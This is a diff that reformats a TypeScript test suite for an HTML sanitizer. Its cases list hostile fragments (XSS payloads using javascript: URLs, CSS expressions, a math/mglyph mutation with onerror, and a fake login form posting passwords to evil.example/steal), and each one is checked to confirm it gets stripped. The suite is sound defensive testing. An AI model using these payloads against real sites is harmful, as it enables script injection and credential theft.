@@ -33,24 +33,64 @@ describe('sanitizeHtml: hostile fragments', () => {
     ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', (b) => expect(b.querySelector('iframe')).toBeNull()],
     ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', (b) => expect(b.querySelector('object,embed')).toBeNull()],
     ['style element', '<style>body{display:none}</style><p>x</p>', (b) => expect(b.querySelector('style')).toBeNull()],
-    ['base and meta refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">', (b) => expect(b.querySelector('base,meta')).toBeNull()],
-    ['style expression', '<p style="width: expression(alert(1))">x</p>', (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/expression/i)],
-    ['escaped style expression', '<p style="width: expr\\65 ssion(alert(1))">x</p>', (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/ssion/i)],
-    ['javascript: in css url', '<p style="background:url(javascript:alert(1))">x</p>', (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/javascript/i)],
-    ['url on a non-oembed tag', '<div url="javascript:alert(1)"></div><img url="https://x.example/a.jpg" src="/a.jpg">', (b) => expect(attributes(b).filter((a) => / url=/.test(a))).toEqual([])],
+    [
+      'base and meta refresh',
+      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
+      (b) => expect(b.querySelector('base,meta')).toBeNull(),
+    ],
+    [
+      'style expression',
+      '<p style="width: expression(alert(1))">x</p>',
+      (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/expression/i),
+    ],
+    [
+      'escaped style expression',
+      '<p style="width: expr\\65 ssion(alert(1))">x</p>',
+      (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/ssion/i),
+    ],
+    [
+      'javascript: in css url',
+      '<p style="background:url(javascript:alert(1))">x</p>',
+      (b) => expect(b.querySelector('p')!.getAttribute('style') ?? '').not.toMatch(/javascript/i),
+    ],
+    [
+      'url on a non-oembed tag',
+      '<div url="javascript:alert(1)"></div><img url="https://x.example/a.jpg" src="/a.jpg">',
+      (b) => expect(attributes(b).filter((a) => / url=/.test(a))).toEqual([]),
+    ],
     ['javascript: on oembed url', '<oembed url="javascript:alert(1)"></oembed>', (b) => expect(b.querySelector('oembed')!.hasAttribute('url')).toBe(false)],
-    ['form action to script', '<form action="javascript:alert(1)"><button>x</button></form>', (b) => expect(attributes(b).some((a) => /javascript/i.test(a))).toBe(false)],
-    ['a form posing as a login', '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="u"><input type="password" name="p"><button formaction="https://evil.example/b">登录</button></form>', (b) => {
-      expect(b.querySelector('form,input,button')).toBeNull();
-      expect(attributes(b).some((a) => /evil/.test(a))).toBe(false);
-      expect(b.querySelector('p')!.textContent).toBe('请重新登录');
-    }],
-    ['fields outside a form', '<p>a</p><input type="password" form="f"><textarea>t</textarea><select><option>1</option></select>', (b) => expect(b.querySelector('input,textarea,select,option')).toBeNull()],
-    ['a run of adjacent hostile elements', '<div>' + '<script>1</script><iframe></iframe><embed src="x">'.repeat(6) + '<p>ok</p></div>', (b) => {
-      expect(b.querySelector('script,iframe,embed')).toBeNull();
-      expect(b.querySelector('p')!.textContent).toBe('ok');
-    }],
-    ['math/mglyph mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', (b) => expect(attributes(b).some((a) => a.includes('onerror'))).toBe(false)],
+    [
+      'form action to script',
+      '<form action="javascript:alert(1)"><button>x</button></form>',
+      (b) => expect(attributes(b).some((a) => /javascript/i.test(a))).toBe(false),
+    ],
+    [
+      'a form posing as a login',
+      '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="u"><input type="password" name="p"><button formaction="https://evil.example/b">登录</button></form>',
+      (b) => {
+        expect(b.querySelector('form,input,button')).toBeNull();
+        expect(attributes(b).some((a) => /evil/.test(a))).toBe(false);
+        expect(b.querySelector('p')!.textContent).toBe('请重新登录');
+      },
+    ],
+    [
+      'fields outside a form',
+      '<p>a</p><input type="password" form="f"><textarea>t</textarea><select><option>1</option></select>',
+      (b) => expect(b.querySelector('input,textarea,select,option')).toBeNull(),
+    ],
+    [
+      'a run of adjacent hostile elements',
+      '<div>' + '<script>1</script><iframe></iframe><embed src="x">'.repeat(6) + '<p>ok</p></div>',
+      (b) => {
+        expect(b.querySelector('script,iframe,embed')).toBeNull();
+        expect(b.querySelector('p')!.textContent).toBe('ok');
+      },
+    ],
+    [
+      'math/mglyph mutation',
+      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
+      (b) => expect(attributes(b).some((a) => a.includes('onerror'))).toBe(false),
+    ],
   ];
 
   it.each(hostile)('%s', (_name, html, check) => {
